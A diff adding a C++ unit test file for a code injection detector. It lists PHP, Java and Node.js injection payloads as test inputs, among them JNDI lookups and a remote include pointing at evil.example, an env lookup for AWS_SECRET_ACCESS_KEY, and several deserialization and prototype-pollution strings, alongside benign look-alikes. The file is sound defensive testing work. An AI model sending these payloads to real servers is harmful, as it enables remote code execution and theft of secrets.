@@ -1,0 +1,150 @@
+// Server-side code injection detector: PHP, Java and Node.js attacks with
+// the rule each is caught by, and snippets and prose that name the same
+// functions without their call or structure shape, which must pass.
+#include <gtest/gtest.h>
+
+#include <cstdio>
+#include <iterator>
+#include <string>
+
+#include "filter/detect/code_injection.h"
+
+namespace nb::detect {
+namespace {
+
+struct Attack {
+  std::string input;
+  const char* rule;
+  const char* fragment;
+};
+
+const Attack kAttacks[] = {
+    // PHP.
+    {"<?php system($_GET['c']); ?>", "php-tag", "<?php"},
+    {"<?=`id`?>", "php-tag", "<?="},
+    {"eval(base64_decode('aWQ='))", "php-call", "eval("},
+    {"x=1;system('id');", "php-call", nullptr},
+    {"passthru ( $cmd )", "php-call", nullptr},
+    {"assert/**/($_POST[x])", "php-call", nullptr},
+    {"phpinfo()", "php-call", nullptr},
+    {"shell_exec(\"ls\")", "php-call", nullptr},
+    {"include $_GET['page'];", "php-call", nullptr},
+    {"require_once('http://evil.example/x.txt')", "php-call", nullptr},
+    {"$_GET['f']($_GET['a'])", "php-superglobal-call", nullptr},
+    {"@$_POST[x](1)", "php-superglobal-call", nullptr},
+    {"preg_replace('/.*/e', $_GET['c'], '')", "php-regex-eval", nullptr},
+    {"/.*/e", "php-regex-eval", nullptr},
+    {"O:8:\"stdClass\":1:{s:1:\"a\";i:1;}", "php-object", "O:"},
+    {"a:1:{i:0;O:4:\"Evil\":0:{}}", "php-object", nullptr},
+    // Java.
+    {"${jndi:ldap://evil.example/a}", "jndi-lookup", "${jndi:ldap://evil.example/a}"},
+    {"${${lower:j}${upper:n}di:ldap://x/a}", "jndi-lookup", nullptr},
+    {"${${::-j}${::-n}${::-d}${::-i}:rmi://x/y}", "jndi-lookup", nullptr},
+    {"${${env:NOPE:-j}ndi:dns://x}", "jndi-lookup", nullptr},
+    {"Mozilla ${env:AWS_SECRET_ACCESS_KEY}", "lookup", nullptr},
+    {"${T(java.lang.Runtime).getRuntime().exec('id')}", "expression-language", nullptr},
+    {"#{request.getClass().getClassLoader()}", "expression-language", nullptr},
+    {"%{(#_memberAccess['allowStaticMethodAccess']=true)}", "expression-language", nullptr},
+    {"{{''.__class__.__mro__[1].__subclasses__()}}", "expression-language", nullptr},
+    {"${7*7}", "template-probe", "${7*7}"},
+    {"{{ 7 * 7 }}", "template-probe", nullptr},
+    {"java.lang.Runtime.getRuntime().exec(\"id\")", "java-class", nullptr},
+    {"<object class=\"java.lang.ProcessBuilder\">", "java-class", nullptr},
+    {"[\"com.sun.rowset.JdbcRowSetImpl\",{\"dataSourceName\":\"ldap://x\"}]", "java-class",
+     nullptr},
+    {"java.lang.Runtime", "java-class", nullptr},
+    {"class.module.classLoader.resources.context.parent.pipeline.first.pattern", "java-class",
+     nullptr},
+    {"rO0ABXNyABFqYXZh", "serialized-object", "rO0AB"},
+    {"aced0005737200", "serialized-object", nullptr},
+    {std::string("\xac\xed\x00\x05sr", 6), "serialized-object", nullptr},
+    {"AAEAAAD/////AQAAAAAAAAAMAgAAAF", "serialized-object", nullptr},
+    // Node.js.
+    {"require('child_process').exec('id')", "node-module", "child_process"},
+    {"process.mainModule.require('fs')", "node-module", nullptr},
+    {"this.constructor.constructor('return process')()", "constructor-escape", nullptr},
+    {"x['constructor']['constructor']('code')()", "constructor-escape", nullptr},
+    {"a[__proto__][admin]=1", "prototype-pollution", "__proto__"},
+    {"{\"__proto__\":{\"isAdmin\":true}}", "prototype-pollution", nullptr},
+    {"a[constructor][prototype][admin]=1", "prototype-pollution", nullptr},
+    {"{\"rce\":\"_$$ND_FUNC$$_function(){require('x')}()\"}", "serialized-object", nullptr},
+};
+
+const char* const kBenign[] = {
+    "The eval function is evil",
+    "system (see above) works",
+    "exec(utive) summary",
+    "Use java.lang.Runtime carefully",
+    "I love Java and PHP",
+    "Hello ${name}, welcome",
+    "Total: ${price} incl. tax",
+    "{{user.name}} wrote",
+    "#{id} is the order",
+    "50% off {this week}",
+    "O'Brien: 3:2 win",
+    "constructor of the house",
+    "process the main module first",
+    "the child process exited",
+    "<?xml version=\"1.0\"?><a>1</a>",
+    "I include \"free\" shipping",
+    "require a login",
+    "rock-solid aced it",
+    "a:b:c",
+    "/home/e",
+    "",
+};
+
+TEST(DetectCodeInjection, CatchesEachAttack) {
+  int caught = 0;
+  for (const Attack& a : kAttacks) {
+    SCOPED_TRACE(a.input);
+    const CodeInjectionResult r = DetectCodeInjection(a.input);
+    EXPECT_TRUE(r.detected);
+    if (!r.detected) continue;
+    ++caught;
+    EXPECT_EQ(r.rule, a.rule);
+    if (a.fragment != nullptr) {
+      EXPECT_EQ(a.input.substr(r.offset, r.length), a.fragment);
+    }
+    EXPECT_LE(static_cast<size_t>(r.offset) + r.length, a.input.size());
+  }
+  std::printf("code injection attacks caught: %d of %zu\n", caught, std::size(kAttacks));
+}
+
+TEST(DetectCodeInjection, PassesBenignLookAlikes) {
+  int flagged = 0;
+  for (const char* text : kBenign) {
+    const CodeInjectionResult r = DetectCodeInjection(text);
+    EXPECT_FALSE(r.detected) << text << ": " << r.rule;
+    flagged += r.detected ? 1 : 0;
+  }
+  std::printf("code injection benign flagged: %d of %zu\n", flagged, std::size(kBenign));
+}
+
+// Lookups nested deeper than the stack follows, unterminated bodies and
+// comments, and long runs of openers stay bounded and never read past the
+// input.
+TEST(DetectCodeInjection, LongAndDeepInputsStayBounded) {
+  std::string deep;
+  for (int i = 0; i < 100; ++i) deep += "${";
+  EXPECT_FALSE(DetectCodeInjection(deep).detected);
+  // Deeper than the stack follows: read to the end without a fault.
+  const CodeInjectionResult past = DetectCodeInjection(deep + "::-j}ndi:x}");
+  EXPECT_LE(static_cast<size_t>(past.offset) + past.length, deep.size() + 11);
+  EXPECT_FALSE(DetectCodeInjection(std::string(100000, '{')).detected);
+  EXPECT_FALSE(DetectCodeInjection("${" + std::string(100000, 'a')).detected);
+  std::string comments;
+  for (int i = 0; i < 20000; ++i) comments += "eval/*";
+  EXPECT_FALSE(DetectCodeInjection(comments).detected);
+  std::string globals;
+  for (int i = 0; i < 20000; ++i) globals += "$_GET[";
+  EXPECT_FALSE(DetectCodeInjection(globals).detected);
+  std::string many;
+  for (int i = 0; i < 5000; ++i) many += "Hello ${name} ";
+  const CodeInjectionResult far = DetectCodeInjection(many + "${jndi:x}");
+  ASSERT_TRUE(far.detected);
+  EXPECT_EQ(far.offset, many.size());
+}
+
+}  // namespace
+}  // namespace nb::detect
